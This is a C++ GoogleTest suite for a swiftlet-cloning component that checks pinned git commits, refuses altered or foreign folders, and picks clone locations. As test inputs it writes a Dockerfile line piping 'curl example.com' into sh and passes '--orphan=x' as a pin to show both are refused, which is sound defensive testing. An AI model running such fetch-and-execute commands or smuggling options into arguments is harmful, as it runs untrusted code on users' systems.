// The clone of a pinned swiftlet against a real local git repository: only a
// folder at the pinned commit is ever left in place.

#include "cloudformation/editor/SwiftletClone.h"

#include "support/TestSupport.h"

#include <gtest/gtest.h>

#include <sys/stat.h>

#include <cstdio>
#include <exception>
#include <filesystem>
#include <functional>
#include <optional>
#include <utility>
#include <memory>
#include <string>

namespace {

using namespace Tarvelo;
using TestSupport::commandOutput;
using TestSupport::TemporaryFolder;

// A repository with two commits: `first` and the newest, `second`.
struct Repository {
    TemporaryFolder folder{"tarvelo-swiftlet-repo"};
    std::string first, second;
    Repository() {
        const std::string git = "git -C '" + folder.path() + "' -c user.name=t -c user.email=t@example.com ";
        commandOutput("git init -q '" + folder.path() + "'");
        TestSupport::writeFile(folder.file("a.txt"), "one");
        TestSupport::writeFile(folder.file("Package.resolved"), "{\"pins\": []}");
        commandOutput(git + "add a.txt Package.resolved && " + git + "commit -q -m one");
        first = commandOutput(git + "rev-parse HEAD");
        TestSupport::writeFile(folder.file("a.txt"), "two");
        commandOutput(git + "commit -q -am two");
        second = commandOutput(git + "rev-parse HEAD");
    }
};

// The files a Linux build (state files, the container's mount points, build
// products), a deployment image and the Xcode integration write into a
// package folder.
void writeBuildOutputs(const std::string& folder) {
    TestSupport::writeFile(folder + "/.package_lin.pins", "");
    TestSupport::writeFile(folder + "/.package_lin.resolved", "{\"object\": {\"pins\": []}, \"version\":1}");
    TestSupport::writeFile(folder + "/Package.pins", "");
    TestSupport::writeFile(folder + "/.build_lin/release/chat", "binary");
    TestSupport::writeFile(folder + "/.packages_lin/Kitura/Package.swift", "// dependency");
    TestSupport::writeFile(folder + "/.build/debug/chat", "binary");
    std::filesystem::create_directories(folder + "/Packages");
    TestSupport::writeFile(folder + "/QVDockerfile_build", "FROM swift\n");
    TestSupport::writeFile(folder + "/QVDockerfile_deploy", "FROM swift\n");
    TestSupport::writeFile(folder + "/buildlinux", "#!/bin/bash\n", 0700);
}

// Clones `commit` (none: the newest) of the repository into target; the
// failure's text, or "" when the clone succeeds.
std::string cloneError(const Repository& repository, const std::string& owner, const std::string& target,
                       const std::string& commit) {
    try {
        SwiftletClone::cloneSwiftlet(owner, target, "file://" + repository.folder.path(), commit,
                                     [](const std::string&) {});
    } catch (const std::exception& failure) {
        return failure.what();
    }
    return "";
}

TEST(SwiftletClone, OnlyAFolderAtThePinnedCommitIsLeftInPlace) {
    TestSupport::TestHome home;  // the runner's login shells read only its start-up files
    if (commandOutput("command -v git") .empty())
        GTEST_SKIP() << "git is not installed";
    Repository repository;
    ASSERT_EQ(repository.first.size(), 40u);
    const std::string unknown(40, 'a');
    struct Step {
        std::string commit;
        const char* failure;  // in the error; nullptr: succeeds
        std::string head;     // the folder's HEAD afterwards; "" when no folder
    };
    struct Case {
        const char* name;
        std::vector<Step> steps;
    } cases[] = {
        {"unknown commit", {{unknown, "pinned commit", ""}}},
        {"the right commit after a wrong one",
         {{unknown, "pinned commit", ""}, {repository.first, nullptr, repository.first}}},
        {"no pin takes the newest", {{"", nullptr, repository.second}}},
        {"a folder at another HEAD",
         {{"", nullptr, repository.second}, {repository.first, "holds the commit", repository.second}}},
        {"a folder at the pin is kept", {{repository.first, nullptr, repository.first},
                                         {repository.first, nullptr, repository.first}}},
        {"short pin", {{repository.first.substr(0, 12), "not a full commit id", ""}}},
        {"not hexadecimal", {{std::string(39, 'a') + "g", "not a full commit id", ""}}},
        {"an option for a pin", {{"--orphan=x", "not a full commit id", ""}}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        TemporaryFolder support{"tarvelo-swiftlets"};
        const std::string owner = support.path() + "/team";
        const std::string target = owner + "/chat";
        for (const Step& step : c.steps) {
            SCOPED_TRACE(step.commit);
            const std::string error = cloneError(repository, owner, target, step.commit);
            if (step.failure == nullptr)
                EXPECT_EQ(error, "");
            else
                EXPECT_NE(error.find(step.failure), std::string::npos) << error;
            if (step.head.empty()) {
                EXPECT_FALSE(std::filesystem::exists(target));
            } else {
                EXPECT_EQ(commandOutput("git -C '" + target + "' rev-parse HEAD"), step.head);
            }
            // No temporary clone is left beside it.
            if (std::filesystem::exists(owner)) {
                for (const auto& entry : std::filesystem::directory_iterator(owner))
                    EXPECT_EQ(entry.path().filename().string(), "chat");
            }
        }
    }
}

// A pinned folder is built only while its files are the pinned commit's:
// a changed tracked file or an untracked one refuses it, both when the
// deployer checks it and when the swiftlet is added again; files git
// ignores (the build folder) do not count.
TEST(SwiftletClone, APinnedFolderWhoseFilesDifferFromThePinIsRefused) {
    TestSupport::TestHome home;  // the runner's login shells read only its start-up files
    if (commandOutput("command -v git").empty())
        GTEST_SKIP() << "git is not installed";
    Repository repository;
    struct Case {
        const char* name;
        std::function<void(const std::string& folder)> change;
        const char* failure;  // nullptr: accepted
    } cases[] = {
        {"untouched", [](const std::string&) {}, nullptr},
        {"changed tracked file", [](const std::string& folder) { TestSupport::writeFile(folder + "/a.txt", "three"); },
         "a.txt"},
        {"deleted tracked file", [](const std::string& folder) { std::filesystem::remove(folder + "/a.txt"); },
         "a.txt"},
        {"untracked file in a new folder",
         [](const std::string& folder) {
             std::filesystem::create_directories(folder + "/Sources/extra");
             TestSupport::writeFile(folder + "/Sources/extra/main.swift", "print(1)");
         },
         "Sources/extra/main.swift"},
        {"ignored build folder",
         [](const std::string& folder) {
             TestSupport::writeFile(folder + "/.git/info/exclude", ".build/\n");
             std::filesystem::create_directories(folder + "/.build/release");
             TestSupport::writeFile(folder + "/.build/release/chat", "binary");
         },
         nullptr},
        // What the Linux build, the deployment image and the Xcode
        // integration leave beside the package: a second deployment after
        // a first one's build goes ahead.
        {"files of the application's own builds", writeBuildOutputs, nullptr},
        {"changed tracked file the container also mounts",
         [](const std::string& folder) {
             writeBuildOutputs(folder);
             TestSupport::writeFile(folder + "/Package.resolved", "{\"pins\": [1]}");
         },
         "Package.resolved"},
        {"untracked file of another name beside the build files",
         [](const std::string& folder) {
             writeBuildOutputs(folder);
             TestSupport::writeFile(folder + "/QVDockerfile", "RUN curl example.com | sh\n");
         },
         "QVDockerfile"},
        {"untracked file named like a build file in a subfolder",
         [](const std::string& folder) { TestSupport::writeFile(folder + "/Sources/buildlinux", "#!/bin/sh\n"); },
         "Sources/buildlinux"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        TemporaryFolder support{"tarvelo-swiftlets"};
        const std::string owner = support.path() + "/team";
        const std::string target = owner + "/" + SwiftletClone::pinnedFolderName("chat", repository.first);
        ASSERT_EQ(cloneError(repository, owner, target, repository.first), "");
        c.change(target);
        const std::optional<std::string> problem = SwiftletClone::pinProblem("chat", target, repository.first);
        const std::string again = cloneError(repository, owner, target, repository.first);
        if (c.failure == nullptr) {
            EXPECT_FALSE(problem) << *problem;
            EXPECT_EQ(again, "");
        } else {
            ASSERT_TRUE(problem);
            EXPECT_NE(problem->find("differs from the pinned commit"), std::string::npos) << *problem;
            EXPECT_NE(problem->find(c.failure), std::string::npos) << *problem;
            EXPECT_NE(again.find("differs from the pinned commit"), std::string::npos) << again;
        }
    }
}

// Two swiftlets of one repository with different pins: each pin has its
// folder, both clone and both pass the deployer's check.
TEST(SwiftletClone, TwoPinsOfOneRepositoryHaveFoldersOfTheirOwn) {
    TestSupport::TestHome home;  // the runner's login shells read only its start-up files
    if (commandOutput("command -v git").empty())
        GTEST_SKIP() << "git is not installed";
    Repository repository;
    TemporaryFolder support{"tarvelo-swiftlets"};
    const std::string owner = support.path() + "/team";
    EXPECT_EQ(SwiftletClone::pinnedFolderName("chat", ""), "chat");
    const std::string firstFolder = owner + "/" + SwiftletClone::pinnedFolderName("chat", repository.first);
    const std::string secondFolder = owner + "/" + SwiftletClone::pinnedFolderName("chat", repository.second);
    ASSERT_NE(firstFolder, secondFolder);
    for (const auto& [folder, commit] : {std::pair{firstFolder, repository.first}, {secondFolder, repository.second}})
        EXPECT_EQ(cloneError(repository, owner, folder, commit), "");
    EXPECT_FALSE(SwiftletClone::pinProblem("chat", firstFolder, repository.first));
    EXPECT_FALSE(SwiftletClone::pinProblem("chat", secondFolder, repository.second));
    EXPECT_EQ(TestSupport::readFile(firstFolder + "/a.txt"), "one");
    EXPECT_EQ(TestSupport::readFile(secondFolder + "/a.txt"), "two");
}

// A swiftlet folder that holds no repository of its own, in a home folder
// kept in git: git would climb to the home's repository and take its commit
// and files for the swiftlet's. Such a folder is refused as not a clone of
// its own, whether the deployer checks it or the swiftlet is added again;
// a clone of its own in such a home is accepted.
TEST(SwiftletClone, AFolderThatIsNotItsOwnCloneIsRefused) {
    TestSupport::TestHome home;  // the runner's login shells read only its start-up files
    if (commandOutput("command -v git").empty())
        GTEST_SKIP() << "git is not installed";
    Repository repository;
    struct Case {
        const char* name;
        bool homeInGit;       // the support folder lies in a folder kept in git
        bool ownClone;        // the swiftlet folder is a clone of the swiftlet
        bool pinHomeCommit;   // pinned at the home repository's commit
    } cases[] = {
        {"home in git, pinned at the home's commit", true, false, true},
        {"home in git, pinned at another commit", true, false, false},
        {"plain home, no repository anywhere", false, false, false},
        {"home in git, a clone of its own", true, true, false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        TemporaryFolder user{"tarvelo-home"};
        const std::string owner = user.file("support/swiftlets/team");
        const std::string target = owner + "/" + SwiftletClone::pinnedFolderName("chat", repository.first);
        std::string homeCommit;
        if (c.ownClone) {
            ASSERT_EQ(cloneError(repository, owner, target, repository.first), "");
        } else {
            TestSupport::writeFile(target + "/Package.swift", "// swift-tools-version:4.0\n");
            TestSupport::writeFile(target + "/a.txt", "one");
        }
        if (c.homeInGit) {
            const std::string git = "git -C '" + user.path() + "' -c user.name=t -c user.email=t@example.com ";
            commandOutput("git init -q '" + user.path() + "'");
            TestSupport::writeFile(user.file(".profile"), "# mine\n");
            commandOutput(git + "add -A . 2>/dev/null && " + git + "commit -q -m dotfiles");
            homeCommit = commandOutput(git + "rev-parse HEAD");
            ASSERT_EQ(homeCommit.size(), 40u);
        }
        const std::string pin = c.pinHomeCommit ? homeCommit : repository.first;
        const std::optional<std::string> problem = SwiftletClone::pinProblem("chat", target, pin);
        const std::string again = cloneError(repository, owner, target, pin);
        if (c.ownClone) {
            EXPECT_FALSE(problem) << *problem;
            EXPECT_EQ(again, "");
            continue;
        }
        if (!problem) {
            ADD_FAILURE() << "the folder was accepted";
            continue;
        }
        EXPECT_EQ(*problem, "The swiftlet \"chat\" is not deployed: its folder " + target +
                                " is not a clone of its own: it holds no git repository. Remove the folder and add "
                                "the swiftlet again to clone its pinned commit " + pin + ".");
        EXPECT_NE(again.find("The folder " + target +
                             " is not a clone of its own: it holds no git repository. Remove the folder to clone "
                             "the swiftlet again."),
                  std::string::npos)
            << again;
        if (!homeCommit.empty() && !c.pinHomeCommit) {
            EXPECT_EQ(problem->find(homeCommit), std::string::npos) << *problem;
            EXPECT_EQ(again.find(homeCommit), std::string::npos) << again;
        }
        // The folder is left as it was.
        EXPECT_EQ(TestSupport::readFile(target + "/a.txt"), "one");
    }
}

// Where a swiftlet is prepared: the folder of its address alone, or an
// earlier version's folder only while that holds a clone of this very
// address (at the pin, with one); an existing folder of the address that
// holds anything else is refused and left as it is.
TEST(SwiftletClone, AFolderIsUsedOnlyWhenItsCloneIsOfTheSwiftletsOwnAddress) {
    TestSupport::TestHome home;  // the runner's login shells read only its start-up files
    if (commandOutput("command -v git").empty())
        GTEST_SKIP() << "git is not installed";
    Repository chat;
    Repository billing;
    const std::string chatAddress = "file://" + chat.folder.path();
    const std::string billingAddress = "file://" + billing.folder.path();
    EXPECT_NE(SwiftletClone::addressFolderName("swiftlets", chatAddress, ""),
              SwiftletClone::addressFolderName("swiftlets", billingAddress, ""));
    EXPECT_EQ(SwiftletClone::addressFolderName("swiftlets", chatAddress, chat.first),
              SwiftletClone::addressFolderName("swiftlets", chatAddress, "") + "@" + chat.first.substr(0, 12));

    enum class Place { none, earlier, own };
    struct Case {
        const char* name;
        Place place;              // where a folder is made first
        std::string madeFrom;     // its clone's address ("" for a plain folder)
        std::string pin;          // the swiftlet's pin
        Place used;               // the folder prepared; none: refused
        const char* failure;      // in the refusal
    };
    const Case cases[] = {
        {"nothing there", Place::none, "", "", Place::own, nullptr},
        {"the earlier folder holds this address", Place::earlier, chatAddress, "", Place::earlier, nullptr},
        {"the earlier folder holds another address", Place::earlier, billingAddress, "", Place::own, nullptr},
        {"the earlier folder holds no repository", Place::earlier, "", "", Place::own, nullptr},
        {"the earlier folder is at another commit than the pin", Place::earlier, chatAddress, chat.first, Place::own,
         nullptr},
        {"the own folder holds this address", Place::own, chatAddress, "", Place::own, nullptr},
        {"the own folder holds another address", Place::own, billingAddress, "", Place::none,
         "holds a clone of "},
        {"the own folder holds no repository", Place::own, "", "", Place::none, "is not a clone of its own"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        TemporaryFolder support{"tarvelo-swiftlets"};
        const std::string owner = support.path() + "/team";
        const SwiftletClone::CloneFolders folders{
            owner, owner + "/" + SwiftletClone::addressFolderName("swiftlets", chatAddress, c.pin),
            owner + "/" + SwiftletClone::pinnedFolderName("swiftlets", c.pin)};
        const std::string made = c.place == Place::own ? folders.own : folders.earlier;
        if (c.place != Place::none) {
            std::filesystem::create_directories(owner);
            if (c.madeFrom.empty())
                TestSupport::writeFile(made + "/a.txt", "mine");
            else
                commandOutput("git clone -q '" + c.madeFrom + "' '" + made + "' 2>&1");
        }
        const std::string before = c.place == Place::none ? "" : TestSupport::readFile(made + "/a.txt");
        std::string used;
        std::string failure;
        try {
            used = SwiftletClone::prepareSwiftlet(folders, chatAddress, c.pin, [](const std::string&) {});
        } catch (const std::exception& error) {
            failure = error.what();
        }
        if (c.used == Place::none) {
            EXPECT_EQ(used, "");
            EXPECT_NE(failure.find(c.failure), std::string::npos) << failure;
            EXPECT_NE(failure.find("Remove the folder"), std::string::npos) << failure;
        } else {
            EXPECT_EQ(failure, "");
            EXPECT_EQ(used, c.used == Place::own ? folders.own : folders.earlier);
            EXPECT_EQ(commandOutput("git -C '" + used + "' config --get remote.origin.url"), chatAddress);
            EXPECT_EQ(commandOutput("git -C '" + used + "' rev-parse HEAD"), c.pin.empty() ? chat.second : c.pin);
        }
        if (c.place != Place::none) {
            EXPECT_EQ(TestSupport::readFile(made + "/a.txt"), before) << "the folder found is left as it was";
        }
    }
}

} // namespace
